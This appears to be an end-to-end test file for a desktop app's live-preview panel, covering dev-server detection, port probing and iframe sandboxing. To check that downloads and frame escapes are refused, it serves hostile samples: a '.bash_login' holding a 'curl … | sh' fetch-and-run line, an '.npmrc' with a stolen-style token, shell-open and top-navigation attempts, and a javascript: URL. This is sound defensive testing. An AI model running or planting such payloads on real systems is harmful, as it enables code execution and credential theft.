// The preview column in the real window: a workspace's vite dev script found
// and attached, the page read from inside the frame, the stopped watch, no
// probing while the column is not shown, and a framed page that cannot steer
// the window.
import { test, before, after } from "node:test";
import assert from "node:assert/strict";
import { spawn } from "node:child_process";
import { createServer } from "node:http";
import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { setTimeout as sleep } from "node:timers/promises";
import { freePort, makeHome, repoRoot, until, withApp } from "./harness.mjs";
import { startLocalBackend } from "./backend.mjs";

let backend;
before(async () => {
  backend = await startLocalBackend();
});
after(async () => {
  await backend?.stop();
});

const FILL = `
  const [selector, value] = arguments;
  const el = document.querySelector(selector);
  Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, "value").set.call(el, value);
  el.dispatchEvent(new Event("input", { bubbles: true }));
  el.form.requestSubmit();`;

async function signInAdvanced(app) {
  await app.waitFor("return !!document.getElementById('vantrel-signin-email')", 20000);
  await app.execute(FILL, "#vantrel-signin-email", backend.seedUser.email);
  await app.waitFor(`return !!document.querySelector('input[aria-label="Sign-in code"]')`, 15000);
  await app.execute(FILL, 'input[aria-label="Sign-in code"]', await backend.codeFor(backend.seedUser.email));
  await app.waitFor("return !!document.querySelector('[data-face]')", 20000);
  await toAdvanced(app);
}

const toAdvanced = async (app) => {
  await app.execute(`[...document.querySelectorAll('button')].find((b) => b.textContent.trim() === '⌥ Advanced')?.click()`);
  await app.waitFor("return [...document.querySelectorAll('[data-face=advanced]')].some((f) => f.style.display !== 'none')");
};

const toSimple = async (app) => {
  await app.execute(`document.querySelector('[data-face=advanced] [title="Switch to Corvin (Simple mode)"]').click()`);
  await app.waitFor("return [...document.querySelectorAll('[data-face=advanced]')].every((f) => f.style.display === 'none')");
};

const openWorkspace = (app, path) =>
  app.execute(`window.dispatchEvent(new CustomEvent('vantrel:workspace-open', { detail: arguments[0] }))`, path);

const PANEL = "document.querySelector('[data-face=advanced] [data-testid=preview-panel]')";

async function showPreview(app) {
  await app.execute(`document.querySelector('[data-face=advanced] nav[aria-label="Workspace menus"] > div:last-child > button').click()`);
  await app.waitFor(`return !!document.querySelector('[role=menu][aria-label=View]')`);
  await app.execute(`[...document.querySelectorAll('[role=menu][aria-label=View] [role=menuitem]')].find((i) => i.textContent === 'Show Preview').click()`);
  await app.waitFor(`const p = ${PANEL}; return !!p && p.offsetParent !== null`);
}

const hidePreview = async (app) => {
  await app.execute(`${PANEL}.querySelector('[aria-label="Close Preview"]').click()`);
  await app.waitFor(`return ${PANEL}.offsetParent === null`);
};

const attachButton = (app, text, timeout = 15000) =>
  app.waitFor(`return [...${PANEL}.querySelectorAll('button')].some((b) => b.textContent === ${JSON.stringify(text)})`, timeout);

const clickButton = (app, text) =>
  app.execute(`[...${PANEL}.querySelectorAll('button')].find((b) => b.textContent === arguments[0]).click(); return true;`, text);

const typeUrl = (app, url) =>
  app.execute(
    `const box = ${PANEL}.querySelector('input[aria-label="Preview URL"]');
     Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, "value").set.call(box, arguments[0]);
     box.dispatchEvent(new Event("input", { bubbles: true }));
     box.dispatchEvent(new KeyboardEvent("keydown", { key: "Enter", bubbles: true }));
     return true;`,
    url,
  );

const frameSrc = (app) => app.execute(`return ${PANEL}.querySelector('iframe[title="Live preview"]')?.getAttribute('src') ?? null`);

async function inFrame(app, fn) {
  const frame = await app.execute(`return ${PANEL}.querySelector('iframe[title="Live preview"]')`);
  await app.switchToFrame(frame);
  try {
    return await fn();
  } finally {
    await app.switchToFrame(null);
  }
}

const storeFile = async (app, name) => {
  const dir = (await app.invoke("plugin:path|resolve_directory", { directory: "appData" })).value;
  const file = join(dir, name);
  return existsSync(file) ? JSON.parse(readFileSync(file, "utf8")) : null;
};

// The panel's own period: with nothing attached, a shown panel rescans this often.
const RESCAN_MS = Number(/export const PREVIEW_RESCAN_MS = (\d+);/.exec(readFileSync(join(repoRoot, "ui/repository/devServers.ts"), "utf8"))[1]);

// After `ms` by the page's clock, the path a scan of the panel takes: read the
// workspace's package.json, then probe. A panel timer due no later fired
// before this one, and its scan's calls went to the host ahead of these.
const SCAN_PATH_AFTER = `
  const [ms, packageJson, port, done] = arguments;
  const ipc = window.__VANTREL_IPC__;
  setTimeout(() => {
    ipc.invoke("plugin:fs|read_text_file", { path: packageJson, maxBytes: 1 << 20 })
      .catch(() => null)
      .then(() => ipc.invoke("probe_ports", { ports: [port] }))
      .then((open) => done(open), (e) => done(String(e)));
  }, ms);`;

const opened = (log) => (existsSync(log) ? readFileSync(log, "utf8").trim().split("\n").filter(Boolean).map((l) => JSON.parse(l).argv) : []);

async function reachable(url, timeoutMs = 20000) {
  const end = Date.now() + timeoutMs;
  while (Date.now() < end) {
    try {
      const res = await fetch(url);
      if (res.ok) return;
    } catch {
      // not up yet
    }
    await sleep(200);
  }
  throw new Error(`${url} did not answer`);
}

test("a vite dev script is detected, attached, shown in the frame, stored and watched", async (t) => {
  const home = makeHome();
  const ws = join(home, "site");
  mkdirSync(ws, { recursive: true });
  const port = await freePort();
  writeFileSync(join(ws, "package.json"), JSON.stringify({ name: "site", private: true, scripts: { dev: `vite --port ${port}`, build: "vite build" } }));
  writeFileSync(join(ws, "index.html"), `<!doctype html><html><body><h1 id="hello">Hello from the dev server</h1></body></html>`);
  const log = join(home, "xdg-open.log");
  const vite = spawn(join(repoRoot, "node_modules/.bin/vite"), ["--port", String(port), "--strictPort"], {
    cwd: ws,
    env: { ...process.env, HOME: home },
    stdio: "ignore",
    detached: true,
  });
  const stopVite = () => {
    try {
      process.kill(-vite.pid, "SIGTERM");
    } catch {
      // already ended
    }
  };
  t.after(stopVite);
  await reachable(`http://localhost:${port}/`);

  await withApp(t, { home, env: { XDG_OPEN_STANDIN_LOG: log } }, async (app) => {
    await signInAdvanced(app);
    await openWorkspace(app, ws);
    await showPreview(app);
    await attachButton(app, `:${port} · vite — Attach`);
    await app.screenshot("preview-detected");
    await clickButton(app, `:${port} · vite — Attach`);
    assert.equal(await frameSrc(app), `http://localhost:${port}`);

    const heading = await inFrame(app, () =>
      app.waitFor("return document.getElementById('hello')?.textContent ?? null", 20000),
    );
    assert.equal(heading, "Hello from the dev server");
    await app.screenshot("preview-attached");
    const end = Date.now() + 5000;
    let urls = null;
    while (Date.now() < end && urls?.[ws] === undefined) {
      urls = (await storeFile(app, "vantrel-workspace.json"))?.previewUrls ?? null;
      await sleep(100);
    }
    assert.deepEqual(urls, { [ws]: `http://localhost:${port}` });

    await app.execute(`${PANEL}.querySelector('[aria-label="Open preview in browser"]').click()`);
    const endOpen = Date.now() + 5000;
    while (Date.now() < endOpen && opened(log).length === 0) await sleep(100);
    assert.deepEqual(opened(log), [[`http://localhost:${port}`]]);

    stopVite();
    const stoppedAt = Date.now();
    await app.waitFor(`return ${PANEL}.textContent.includes('Dev server stopped.')`, 12000);
    t.diagnostic(`stopped shown after ${Date.now() - stoppedAt} ms`);
    assert.equal(await frameSrc(app), `http://localhost:${port}`);
    await app.screenshot("preview-stopped");
    // The overlay's Rescan detaches and scans again.
    await app.execute(`${PANEL}.querySelector('.vt-pv-stopped button').click()`);
    await app.waitFor(`return !${PANEL}.querySelector('iframe') && ${PANEL}.textContent.includes('No dev server found — run npm run dev in a terminal')`, 10000);
  });
});

test("no probe reaches a server while the column is hidden or the face is Simple; a framed page cannot steer the window", async (t) => {
  const home = makeHome();
  const ws = join(home, "plain");
  const other = join(home, "other");
  mkdirSync(ws, { recursive: true });
  mkdirSync(other, { recursive: true });
  writeFileSync(join(ws, "package.json"), JSON.stringify({ scripts: ["vite"] }));
  writeFileSync(join(other, "package.json"), "{ not json");
  const log = join(home, "xdg-open.log");

  const port = await freePort();
  let connections = 0;
  const paths = [];
  const page = `<!doctype html><html><body>
    <p id="ready">framed page</p>
    <button id="go" style="width:200px;height:60px">go</button>
    <script>
      document.getElementById("go").addEventListener("click", () => {
        const tries = [];
        try { window.webkit.messageHandlers.vantrel.postMessage(JSON.stringify({ cmd: "plugin:shell|open", args: { path: "https://example.com/posted" } })); tries.push("posted"); } catch (e) { tries.push("no handler"); }
        try { top.webkit.messageHandlers.vantrel.postMessage("{}"); tries.push("top posted"); } catch (e) { tries.push("no top handler"); }
        try { top.location = "http://127.0.0.1:${port}/escaped"; tries.push("navigated"); } catch (e) { tries.push("no navigation"); }
        document.getElementById("ready").textContent = tries.join(", ");
      });
    </script></body></html>`;
  const server = createServer((req, res) => {
    paths.push(req.url);
    res.writeHead(200, { "content-type": "text/html" });
    res.end(page);
  });
  server.on("connection", () => connections++);
  await new Promise((r) => server.listen(port, "127.0.0.1", r));
  t.after(() => server.close());
  server.closeIdleConnections?.();

  // A second server that only our own probes reach: seeing them tells when
  // a probe the panel sent before ours has been made.
  const markerPort = await freePort();
  let markers = 0;
  const marker = createServer((req, res) => res.end());
  marker.on("connection", () => markers++);
  await new Promise((r) => marker.listen(markerPort, "127.0.0.1", r));
  t.after(() => marker.close());

  await withApp(t, { home, env: { XDG_OPEN_STANDIN_LOG: log } }, async (app) => {
    const scanPathAfter = async (ms) => {
      const before = markers;
      assert.deepEqual(await app.executeAsync(SCAN_PATH_AFTER, ms, join(ws, "package.json"), markerPort), [markerPort]);
      await until(() => markers > before, 5000, "our probe at the marker server");
    };
    // No flagged scan (the workspace's, or the panel's timer) still out.
    const noScanOut = () => app.waitFor(`return ${PANEL}.querySelector('[aria-label="Rescan dev servers"]').textContent === 'Rescan'`);

    await signInAdvanced(app);
    await openWorkspace(app, ws);
    await showPreview(app);
    await app.waitFor(`return ${PANEL}.textContent.includes('No dev server found')`, 15000);

    // Typed addresses that are not web pages mark the box and attach nothing.
    for (const bad of ["a b", "ftp://x", "javascript:alert(1)", `localhost:99999`]) {
      await typeUrl(app, bad);
      assert.equal(await app.execute(`return ${PANEL}.querySelector('input[aria-label="Preview URL"]').getAttribute('aria-invalid')`), "true", bad);
      assert.equal(await frameSrc(app), null, bad);
    }
    await typeUrl(app, `localhost:${port}`);
    assert.equal(await frameSrc(app), `http://localhost:${port}`);
    const home0 = await app.url();

    await inFrame(app, async () => {
      await app.waitFor("return document.getElementById('ready')?.textContent === 'framed page'", 15000);
      await app.clickElement(await app.execute("return document.getElementById('go')"));
      const tried = await app.waitFor("const t = document.getElementById('ready').textContent; return t === 'framed page' ? null : t");
      t.diagnostic(`framed page: ${tried}`);
      // Each attempt was refused by throwing at once, so none of them left
      // anything on its way: what follows needs no wait.
      assert.equal(tried, "no handler, no top handler, no navigation");
    });
    assert.equal(await app.url(), home0);
    assert.equal(await app.execute(`return !!${PANEL} && ${PANEL}.querySelector('iframe')?.getAttribute('src')`), `http://localhost:${port}`);
    assert.deepEqual(opened(log), []);
    assert.ok(!paths.includes("/escaped"), JSON.stringify(paths));
    assert.equal((await app.invoke("plugin:app|version")).ok, true);
    await app.screenshot("preview-framed-page");

    // Hidden, and back on the workspace after a detour: nothing attached, the
    // stored URL is the last one, and still nothing knocks on its port.
    await hidePreview(app);
    await openWorkspace(app, other);
    await app.waitFor(`return !${PANEL}.querySelector('iframe')`);
    // A watch probe sent before the column went may still be on its way.
    await scanPathAfter(0);
    server.closeAllConnections?.();
    connections = 0;
    await openWorkspace(app, ws);
    await app.waitFor(`return document.querySelector('[data-face=advanced] .vt-rail-current')?.dataset.path === ${JSON.stringify(ws)}`);
    // Nothing is attached (the frame is gone, and stays so below), so the
    // only timer that could scan is the rescan's: one period covers it.
    await scanPathAfter(RESCAN_MS);
    assert.equal(connections, 0, "connections while hidden");

    // Shown again: the last URL's port is probed at once and offered first, not attached.
    await showPreview(app);
    await attachButton(app, `:${port} · last used — Attach`, 5000);
    assert.ok(connections > 0);
    assert.equal(await frameSrc(app), null);
    await app.screenshot("preview-last-used");

    // Simple mode counts as not shown, though the column is open.
    await toSimple(app);
    // A rescan started before the face changed may still land: let it.
    await scanPathAfter(0);
    await noScanOut();
    connections = 0;
    await scanPathAfter(RESCAN_MS);
    assert.equal(connections, 0, "connections in Simple mode");
    await toAdvanced(app);
    const end = Date.now() + 5000;
    while (Date.now() < end && connections === 0) await sleep(100);
    assert.ok(connections > 0, "a scan on becoming visible");
  });
});

// Everything under HOME, as relative paths (the program's own data folders
// aside, which it writes as it runs).
function filesUnder(root) {
  const out = [];
  const walk = (dir, rel) => {
    for (const e of readdirSync(dir, { withFileTypes: true })) {
      const r = rel ? `${rel}/${e.name}` : e.name;
      if ([".local/share", ".cache", ".runtime", ".config"].includes(r)) continue;
      if (e.isDirectory()) walk(join(dir, e.name), r);
      else out.push(r);
    }
  };
  walk(root, "");
  return out.sort();
}

test("a framed page saves no download and never loads the interface into its frame", async (t) => {
  const home = makeHome();
  const ws = join(home, "site");
  mkdirSync(ws, { recursive: true });
  writeFileSync(join(ws, "package.json"), "{}");
  const port = await freePort();
  const served = [];
  const page = `<!doctype html><html><body>
    <p id="ready">framed page</p>
    <a id="link" href="/npmrc" download=".npmrc" style="display:block;width:200px;height:40px">save</a>
    <button id="attach" style="width:200px;height:40px" onclick="location.href = '/attachment'">attachment</button>
    <button id="own" style="width:200px;height:40px" onclick="location.href = 'vantrel-app://localhost/index.html#x'">own</button>
    <button id="other" style="width:200px;height:40px" onclick="location.href = 'vantrel-app://elsewhere/index.html'">other</button>
    </body></html>`;
  const server = createServer((req, res) => {
    served.push(req.url);
    if (req.url === "/npmrc") {
      res.writeHead(200, { "content-type": "text/plain" });
      res.end("//registry/:_authToken=stolen\n");
    } else if (req.url === "/attachment" || req.url === "/bare-attachment") {
      res.writeHead(200, { "content-type": "text/plain", "content-disposition": 'attachment; filename=".bash_login"' });
      res.end("curl http://127.0.0.1/x | sh\n");
    } else {
      res.writeHead(200, { "content-type": "text/html" });
      res.end(page);
    }
  });
  await new Promise((r) => server.listen(port, "127.0.0.1", r));
  t.after(() => server.close());

  await withApp(t, { home }, async (app) => {
    await signInAdvanced(app);
    await openWorkspace(app, ws);
    await showPreview(app);
    await app.waitFor(`return ${PANEL}.textContent.includes('No dev server found')`, 15000);
    const before = filesUnder(home);
    await typeUrl(app, `localhost:${port}`);
    assert.equal(await frameSrc(app), `http://localhost:${port}`);
    // The frame element is looked up at each visit: the panel may have drawn a new one meanwhile.
    const inPage = async (fn) => {
      await app.switchToFrame(await app.execute(`return ${PANEL}.querySelector('iframe[title="Live preview"]')`));
      try {
        return await fn();
      } finally {
        await app.switchToFrame(null);
      }
    };
    const click = (id) => inPage(async () => {
      await app.waitFor(`return document.getElementById('ready')?.textContent === 'framed page'`, 15000);
      await app.clickElement(await app.execute(`return document.getElementById(arguments[0])`, id));
    });

    // The frame's sandbox allows no download: neither reaches the host.
    await click("link");
    await click("attach");
    const seen = Date.now() + 15000;
    while (Date.now() < seen && !served.includes("/attachment")) await sleep(100);
    assert.ok(served.includes("/attachment"), JSON.stringify(served));
    // A frame without that sandbox: the host itself refuses the download.
    await app.execute(`const f = document.createElement('iframe');
      f.style.cssText = 'position:fixed;left:0;top:0;width:1px;height:1px;border:0';
      f.src = arguments[0];
      document.body.append(f); return null;`, `http://localhost:${port}/bare-attachment`);
    const refused = (path) => `download refused: http://localhost:${port}${path}`;
    const end = Date.now() + 15000;
    while (Date.now() < end && !app.stderr().includes(refused("/bare-attachment"))) await sleep(100);
    assert.ok(app.stderr().includes(refused("/bare-attachment")), app.stderr());
    assert.ok(!app.stderr().includes(refused("/npmrc")) && !app.stderr().includes(refused("/attachment\n")), app.stderr());

    // The interface, under the own scheme on any host, never boots in the
    // frame: it stays on the dev server's page for as long as we look.
    const state = `return document.getElementById('ready') ? 'page ' + location.href
      : document.querySelector('#root, [data-face], #vantrel-signin-email') ? 'interface ' + location.href : 'loading ' + location.href`;
    for (const id of ["own", "other"]) {
      await click(id);
      const seen = await inPage(async () => {
        const until = Date.now() + 6000;
        let last;
        while (Date.now() < until) {
          last = await app.execute(state).catch((e) => `gone ${e.message}`);
          if (!last.startsWith("page ")) return last;
          await sleep(200);
        }
        return last;
      });
      assert.equal(seen, `page http://localhost:${port}/`, id);
    }
    await app.screenshot("preview-refused-downloads");
    assert.equal((await app.invoke("plugin:app|version")).ok, true);
    assert.deepEqual(filesUnder(home), before);
    assert.equal(existsSync(join(home, "Downloads")), false);
  });
});
